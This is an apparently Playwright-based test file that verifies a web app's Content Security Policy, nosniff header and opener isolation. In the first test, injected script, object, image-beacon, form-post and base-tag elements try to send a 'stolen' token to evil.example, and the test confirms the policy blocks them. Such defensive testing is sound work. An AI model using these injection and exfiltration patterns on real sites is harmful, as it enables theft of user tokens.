import { startWithConsent } from './app_helpers';
import { expect, test } from './fixtures';

type Probed = Window & { __violations?: string[]; __injected?: boolean; __opened?: Window | null };

test('the app page runs under its content security policy: nothing injected loads, posts or moves the base', async ({
  page,
}) => {
  const response = await page.goto('/');
  const headers = response?.headers() ?? {};
  const policy = headers['content-security-policy'] ?? '';
  for (const directive of [
    "default-src 'self'",
    "script-src 'self'",
    "object-src 'none'",
    "base-uri 'none'",
    "frame-ancestors 'none'",
  ]) {
    expect(policy).toContain(directive);
  }
  expect(headers['x-content-type-options']).toBe('nosniff');
  await page.getByRole('button', { name: '同意', exact: true }).click();
  await expect(page.getByRole('navigation', { name: '主导航' })).toBeVisible();
  const foreign: string[] = [];
  await page.route('https://evil.example/**', (route) => {
    foreign.push(route.request().url());
    return route.fulfill({ body: 'got it' });
  });
  const baseBefore = await page.evaluate(() => document.baseURI);
  await page.evaluate(() => {
    const seen: string[] = [];
    (window as Probed).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
    const inline = document.createElement('script');
    inline.textContent = 'window.__injected = true';
    document.body.append(inline);
    const embed = document.createElement('object');
    embed.data = '/images/splash/splash_bg.svg';
    document.body.append(embed);
    const picture = document.createElement('img');
    picture.src = 'https://evil.example/pixel.png?token=stolen';
    document.body.append(picture);
    const sink = document.createElement('iframe');
    sink.name = 'sink';
    document.body.append(sink);
    const form = document.createElement('form');
    form.method = 'post';
    form.action = 'https://evil.example/collect';
    form.target = 'sink';
    form.innerHTML = '<input name="token" value="stolen">';
    document.body.append(form);
    form.submit();
    const base = document.createElement('base');
    base.href = '/m/';
    document.head.prepend(base);
  });
  await expect
    .poll(() => page.evaluate(() => [...new Set((window as Probed).__violations)].sort()))
    .toEqual(['base-uri', 'form-action', 'img-src', 'object-src', 'script-src-elem']);
  expect(await page.evaluate(() => (window as Probed).__injected === true)).toBe(false);
  expect(await page.evaluate(() => document.baseURI)).toBe(baseBefore);
  expect(foreign).toEqual([]);
});

test('a foreign page that opens the app keeps no handle on its tab', async ({ page, baseURL }) => {
  const app = new URL('/', baseURL);
  const opener = new URL(app);
  opener.hostname = 'localhost';
  opener.pathname = '/elsewhere/page';
  await page.goto(opener.href);
  const opened = page.context().waitForEvent('page');
  await page.evaluate((url) => {
    (window as Probed).__opened = window.open(url);
  }, app.href);
  const tab = await opened;
  await expect(tab.getByRole('button', { name: '同意', exact: true })).toBeVisible();
  // The opener's handle reads as a closed window: it can neither navigate nor script the app.
  await expect.poll(() => page.evaluate(() => (window as Probed).__opened?.closed)).toBe(true);
});

test('the shell starts under the policy without a violation', async ({ page }) => {
  const errors: string[] = [];
  page.on('console', (m) => {
    if (m.type() === 'error' && /Content Security Policy/.test(m.text())) errors.push(m.text());
  });
  await startWithConsent(page);
  await expect(page.getByRole('navigation', { name: '主导航' })).toBeVisible();
  await page.waitForTimeout(1000);
  expect(errors).toEqual([]);
});
